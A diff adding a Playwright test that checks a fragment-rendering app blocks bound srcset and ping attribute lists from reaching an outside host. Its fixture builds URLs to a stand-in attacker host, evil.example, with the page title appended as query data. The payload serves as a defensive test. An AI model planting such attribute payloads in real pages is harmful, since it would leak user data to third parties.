@@ -54,3 +54,25 @@ test.describe('a fragment that writes to the plain globals it reads', () => {
     expect(await page.evaluate(() => [JSON.stringify({ a: 1 }), typeof Math.random(), String.fromCharCode(65)])).toEqual(['{"a":1}', 'number', 'A']);
   });
 });
+
+test.describe('bound address lists', () => {
+  test('reach no other host through any of their entries', async ({ app, dev, page }) => {
+    const path = '/app/test/fragment-lists.html';
+    dev.serveContent(
+      path,
+      "<div><img class=\"i\" :srcset=\"'none.png 9x, https://evil.example/s1?' + title + ' 1x, https://evil.example/s2 2x, https://evil.example/s3 3x'\"><a class=\"a\" href=\"#\" :ping=\"'none https://evil.example/p?' + title\">链接</a></div>",
+      'text/html; charset=utf-8',
+    );
+    const outside: string[] = [];
+    page.on('request', (r) => {
+      if (r.url().includes('evil.example')) outside.push(r.url());
+    });
+    await app.open(`fragment-demo.html?fragment=${encodeURIComponent(path)}`);
+    await page.waitForFunction(() => (window as { __demoReady?: boolean }).__demoReady === true);
+    await expect(page.locator('.demo-fragment .a')).toHaveText('链接');
+    await page.locator('.demo-fragment .a').click();
+    await page.waitForTimeout(300);
+    expect(outside).toEqual([]);
+    expect(await page.locator('.demo-fragment .i').getAttribute('srcset')).toBeNull();
+  });
+});
